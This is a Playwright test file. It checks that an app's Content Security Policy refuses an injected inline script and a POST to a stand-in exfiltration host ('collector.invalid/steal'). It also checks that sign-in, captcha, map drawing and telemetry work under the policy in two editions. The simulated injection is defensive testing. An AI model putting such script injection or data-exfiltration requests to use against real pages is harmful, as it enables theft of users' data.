/*
 * Runs the built app under its own content policy, in both editions, and collects what the browser
 * refuses. One test injects a script and a request and expects both to be refused; the other two
 * walk through sign-in to a drawn map and expect no refusal at all. In each, policyRefusals has to
 * be called before the first navigation, because it hears only console messages that come after
 * it. The array it returns keeps filling while the test runs, so a check at the end covers the
 * whole walk.
 */
import type { Page } from '@playwright/test';
import { expect, test } from './support/console';
import { acceptAgreements, expectMapTab, expectRoutes, partnerSignInTitle, setConfiguration, signInTitle } from './support/app';
import { api, control, partnerBaseURL, resetBackend } from './support/backend';
import { enterCode, knownEmail, knownPhone } from './support/sign-in';
import { mapBrowser } from './support/map-browser';

test.beforeEach(async ({ request }) => {
  await resetBackend(request);
});

// The map tab draws with WebGL (SwiftShader here) and its workers, under the same policy.
test.use(mapBrowser);

/** Every content-policy refusal Chromium reports, from the page and from its frames. */
function policyRefusals(page: Page): string[] {
  const refusals: string[] = [];
  // The listener outlives this call and pushes into the array already handed to the caller.
  page.on('console', (message) => {
    if (/Content Security Policy/i.test(message.text())) refusals.push(message.text());
  });
  return refusals;
}

async function pagePolicy(page: Page): Promise<string> {
  // A meta tag without content yields an empty string, so the caller's toContain fails with a
  // readable message instead of on null.
  return page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content').then((c) => c ?? '');
}

test('the built page carries its content policy: a script it did not ship is refused', async ({ page, expectConsoleErrors }) => {
  // The road injects a script and a request of its own; the browser's refusals of them are the point.
  expectConsoleErrors(/^Executing inline script violates the following Content Security Policy directive 'script-src /, /collector\.invalid\/steal/);
  const refusals = policyRefusals(page);
  await page.goto('/');
  await expect(page.getByText(signInTitle)).toBeVisible({ timeout: 15_000 });
  const policy = await pagePolicy(page);
  expect(policy).toContain("script-src 'self'");
  expect(policy).toContain("object-src 'none'");
  // Checked before the injection, so a refusal caused by the app's own start cannot be mistaken
  // for one of the provoked ones.
  expect(refusals).toEqual([]);

  // What an injected script would try: run inline, load from elsewhere, send elsewhere.
  const ran = await page.evaluate(async () => {
    const w = window as unknown as { injected?: boolean };
    const inline = document.createElement('script');
    inline.textContent = 'window.injected = true;';
    // An allowed inline script runs synchronously on being appended, so the flag read below is
    // already final.
    document.head.append(inline);
    // The rejection is turned into text, as otherwise evaluate itself would reject. An
    // unresolvable host gives a TypeError too, so the console match on the host further down is
    // what ties the failure to the policy.
    const sent = await fetch('https://collector.invalid/steal', { method: 'POST', body: 'x' }).then(
      () => 'sent',
      (e: unknown) => String(e),
    );
    return { inline: w.injected === true, sent };
  });
  expect(ran.inline).toBe(false);
  expect(ran.sent).toMatch(/TypeError/);
  // Console messages reach the test separately from evaluate's result, hence the poll. Two is the
  // minimum, one for the script and one for the request.
  await expect.poll(() => refusals.length).toBeGreaterThanOrEqual(2);
  expect(refusals.join('\n')).toMatch(/inline script/);
  expect(refusals.join('\n')).toMatch(/collector\.invalid/);
});

test('under the policy the app starts, passes the captcha, signs in, draws the map and exports telemetry', async ({ page, request, expectConsoleErrors }, testInfo) => {
  // The road throws an error of its own to see it exported.
  expectConsoleErrors(/^Uncaught Error: probe under the content policy/);
  await acceptAgreements(request, 1);
  const { token } = (await (await request.get(`${api}/__control/telemetry`)).json()) as { token: string };
  // The token and the captcha requirement are set before the page opens, so the app meets both
  // from its first load.
  await setConfiguration(request, 'mobapp.otel_token', token);
  await control(request, 'captcha', { required: true });
  const refusals = policyRefusals(page);

  await page.goto('/');
  await expect(page.getByText(signInTitle)).toBeVisible({ timeout: 15_000 });
  await page.getByTestId('phone_input').pressSequentially(knownPhone);
  await page.getByTestId('login_continue_button').click();
  // The captcha's frame inherits the page's policy: its own scripts and the service's pass.
  const captcha = page.frameLocator('iframe[sandbox="allow-scripts"]');
  await expect(captcha.getByTestId('captcha-checkbox')).toBeVisible({ timeout: 15_000 });
  await page.screenshot({ path: testInfo.outputPath('captcha-under-policy.png'), scale: 'css' });
  await captcha.getByTestId('captcha-checkbox').click();
  await enterCode(page);
  await expectRoutes(page, ['home']);
  await expectMapTab(page);
  await expect(page.getByTestId('map_view')).toHaveAttribute('data-markers-drawn', 'true', { timeout: 20_000 });
  await page.screenshot({ path: testInfo.outputPath('map-under-policy.png'), scale: 'css' });

  // An error nobody handles goes out through the telemetry exporter, to the monitoring host.
  await page.evaluate(() => setTimeout(() => {
    // Thrown from a timer, the error is uncaught in the page; thrown directly, it would only
    // reject evaluate and never count as unhandled.
    throw new Error('probe under the content policy');
  }));

  await expect
    .poll(
      async () => {
        // Export happens some time after the throw, so the records are fetched afresh on each
        // poll.
        const { records } = (await (await request.get(`${api}/__control/telemetry`)).json()) as { records: { attributes: Record<string, unknown> }[] };
        return records.map((r) => r.attributes['error.message']);
      },
      { timeout: 15_000 },
    )
    .toContain('Error: probe under the content policy');
  // Read last, so it covers the captcha frame, the map and the export together.
  expect(refusals).toEqual([]);
});

test('the partner edition starts, signs in and draws its map under its policy', async ({ page, request }, testInfo) => {
  await acceptAgreements(request, 2);
  const refusals = policyRefusals(page);
  await page.goto(partnerBaseURL);
  await expect(page.getByText(partnerSignInTitle)).toBeVisible({ timeout: 15_000 });
  // The partner build is served from its own address, so its policy is checked separately.
  expect(await pagePolicy(page)).toContain("script-src 'self'");
  await page.getByTestId('email_input').fill(knownEmail);
  await page.getByTestId('login_continue_button').click();
  await enterCode(page);
  await expectRoutes(page, ['home']);
  await expectMapTab(page);
  await expect(page.getByTestId('map_view')).toHaveAttribute('data-markers-drawn', 'true', { timeout: 20_000 });
  await page.screenshot({ path: testInfo.outputPath('partner-map-under-policy.png'), scale: 'css' });
  expect(refusals).toEqual([]);
});
